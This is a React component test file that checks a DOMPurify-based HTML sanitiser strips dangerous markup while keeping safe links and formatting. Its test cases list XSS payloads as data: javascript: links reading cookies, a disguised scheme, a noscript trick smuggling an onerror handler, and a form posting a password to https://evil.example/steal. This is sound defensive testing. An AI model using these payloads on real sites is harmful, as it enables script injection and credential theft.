// @vitest-environment jsdom
// DOMPurify needs a faithful HTML parser: under happy-dom it hands hostile markup back intact.
import { render } from "@testing-library/react";
import DOMPurify from "dompurify";
import { describe, expect, it } from "vitest";
import { HtmlContent } from "./html_content";

/**
 * Returns the component's own element, so queries on it see just the sanitised markup within. The
 * instance check narrows the type and fails with a clear message if nothing was drawn.
 */
function shown(html: string): HTMLElement {
  const { container } = render(<HtmlContent html={html} />);
  const root = container.firstElementChild;
  if (!(root instanceof HTMLElement)) throw new Error("HtmlContent rendered no element");
  return root;
}

/**
 * Not a copy of the sanitiser's list: script, svg and math are absent there and fall to its HTML
 * profile, yet are checked here too.
 */
const FORBIDDEN_ELEMENTS =
  "script, style, link, meta, base, iframe, frame, object, embed, form, input, button, select, textarea, svg, math";

/** Nothing that runs, embeds, submits or restyles, and only allowed addresses. */
function expectHarmless(root: HTMLElement) {
  expect(root.querySelectorAll(FORBIDDEN_ELEMENTS)).toHaveLength(0);
  // Covers descendants only; the root's class and direction come from the component, not from the
  // markup.
  for (const element of root.querySelectorAll("*")) {
    for (const { name } of element.attributes) {
      // Matches by prefix in either case, so no list of event names has to be kept up to date.
      expect(name).not.toMatch(/^on/i);
      expect(["style", "srcset", "action", "formaction"]).not.toContain(name);
    }
    const src = element.getAttribute("src");
    // Resolving against the page's address lets a relative source be parsed without throwing; it
    // then counts under the page's own scheme.
    if (src !== null) expect(new URL(src, location.href).protocol).toMatch(/^https?:$/);
    const href = element.getAttribute("href");
    // Links that lost their address are exempt; one that keeps it must also carry the target and
    // rel set by the sanitiser's hook.
    if (href !== null) {
      expect(new URL(href, location.href).protocol).toMatch(/^(https?|mailto|tel):$/);
      expect(element.getAttribute("target")).toBe("_blank");
      expect(element.getAttribute("rel")).toBe("noopener noreferrer");
    }
  }
}

describe("HtmlContent", () => {
  // Some cases rely on parsing. In the disguised link, `&#x09;` decodes to a tab, which URL
  // parsing drops along with the leading space, and schemes ignore case, so it still means
  // `javascript:`. In the noscript case, a parser with scripting on ends the element at the
  // `</noscript>` inside the title, which turns the rest into a real image with a handler. The
  // mail address has a scheme allowed for links, so the rule for sources must refuse it.
  it.each([
    ["a script", "<p>Hi</p><script>window.hacked = 1</script>"],
    ["an event handler", '<img src="https://shop.example/a.png" onerror="alert(1)">'],
    ["a handler on a kept element", '<p onclick="alert(1)" onmouseover="alert(2)">Hi</p>'],
    ["a javascript: link", '<a href="javascript:alert(document.cookie)">Win</a>'],
    ["a disguised javascript: link", '<a href=" JaVa&#x09;ScRiPt:alert(1)">Win</a>'],
    ["a data: link", '<a href="data:text/html,<script>alert(1)</script>">Open</a>'],
    ["a data: image", '<img src="data:image/svg+xml;base64,PHN2Zz48L3N2Zz4=">'],
    ["a mail address as a picture", '<img src="mailto:help@shop.example">'],
    ["a javascript: srcset", '<img src="https://shop.example/a.png" srcset="javascript:1 1x">'],
    ["a blob: video", '<video src="blob:https://shop.example/1" poster="javascript:1"></video>'],
    ["a frame", '<iframe src="https://evil.example/"></iframe><frameset></frameset>'],
    ["an object and an embed", '<object data="https://evil.example/x.swf"></object><embed>'],
    [
      "a form",
      '<form action="https://evil.example/steal"><input name="password"><button formaction="https://evil.example">Send</button></form>',
    ],
    ["a style attribute", '<p style="position:fixed;inset:0;background:red">Cover</p>'],
    ["a style sheet", "<p>Gone</p><style>body { display: none }</style>"],
    ["a base address", '<base href="https://evil.example/"><a href="/page">Page</a>'],
    ["an SVG with a script", '<svg onload="alert(1)"><a href="javascript:alert(1)">x</a></svg>'],
    [
      "a markup trick to smuggle a handler",
      '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>',
    ],
  ])("disarms %s", (_name, html) => {
    // Tests for absence alone, so a result that is entirely empty passes as well; the tests below
    // check what must be kept.
    expectHarmless(shown(html));
  });

  it("keeps the text and formatting of an ordinary page", () => {
    const root = shown(
      '<h2>Returns</h2><p>Within <b>30 days</b>, see <a href="https://shop.example/help">help</a>.</p><ul><li>Unused</li></ul><img src="https://shop.example/a.png" alt="Box">',
    );
    expect(root.querySelector("h2")?.textContent).toBe("Returns");
    expect(root.querySelector("p b")?.textContent).toBe("30 days");
    expect(root.querySelector("li")?.textContent).toBe("Unused");
    // Web addresses must come through the hook unchanged, both in a source and in a link.
    expect(root.querySelector("img")?.getAttribute("src")).toBe("https://shop.example/a.png");
    expect(root.querySelector("a")?.getAttribute("href")).toBe("https://shop.example/help");
  });

  // The second case brings its own target and rel, which the hook must overwrite rather than
  // merely fill in when missing. Mail and call links are accepted by their scheme.
  it.each([
    ['<a href="https://shop.example/">Shop</a>', "https://shop.example/"],
    [
      '<a href="https://shop.example/" target="_self" rel="opener">Shop</a>',
      "https://shop.example/",
    ],
    ['<a href="mailto:help@shop.example">Mail</a>', "mailto:help@shop.example"],
    ['<a href="tel:+8801700000000">Call</a>', "tel:+8801700000000"],
  ])("opens the link %s outside the app without access to it", (html, href) => {
    const link = shown(html).querySelector("a");
    // Reads the attribute as written, not the resolved `href` property, so any rewriting of the
    // address would show.
    expect(link?.getAttribute("href")).toBe(href);
    expect(link?.getAttribute("target")).toBe("_blank");
    expect(link?.getAttribute("rel")).toBe("noopener noreferrer");
  });

  it("drops a refused link's address but keeps its text", () => {
    const link = shown('<a href="javascript:alert(1)" target="_top">Win a prize</a>').querySelector(
      "a",
    );
    // Without an address the hook returns before setting a target, and the markup's own `_top`
    // must not survive either. A missing anchor would give undefined and fail, so the element
    // itself has to remain.
    expect(link?.hasAttribute("href")).toBe(false);
    expect(link?.hasAttribute("target")).toBe(false);
    expect(link?.textContent).toBe("Win a prize");
  });

  it("keeps the server's ids and names apart from the app's own, and plays nothing by itself", () => {
    const root = shown(
      '<div id="root"><a name="app-title" href="https://shop.example/">x</a></div><video src="https://shop.example/v.mp4" autoplay></video>',
    );
    expect(root.querySelector("#root")).toBeNull();
    // Named properties get the prefix `user-content-`: `root` becomes `user-content-root`, which
    // can no longer match a lookup of the app's own id.
    expect(root.querySelector("div")?.id).toBe("user-content-root");
    expect(root.querySelector("a")?.getAttribute("name")).toBe("user-content-app-title");
    // Expecting exactly false also demands that the video is kept, since a removed one would give
    // undefined.
    expect(root.querySelector("video")?.hasAttribute("autoplay")).toBe(false);
  });

  it("leaves DOMPurify's shared instance as it was", () => {
    // Rendering first makes sure the private instance exists, with its settings and hook, before
    // the shared one is tried.
    shown('<a href="https://shop.example/">Shop</a>');
    // An added target or rel here would mean the hook had leaked.
    expect(DOMPurify.sanitize('<a href="https://shop.example/">x</a>')).toBe(
      '<a href="https://shop.example/">x</a>',
    );
    // The style attribute is forbidden in the private settings, so its survival shows that those
    // did not leak either.
    expect(DOMPurify.sanitize('<b style="color: red">x</b>')).toBe('<b style="color: red">x</b>');
  });

  it("adds the given class", () => {
    const { container } = render(<HtmlContent html="<p>x</p>" className="legal" />);
    // Looks for membership, as the element carries the component's own class beside the given one.
    expect(container.firstElementChild?.classList.contains("legal")).toBe(true);
  });
});
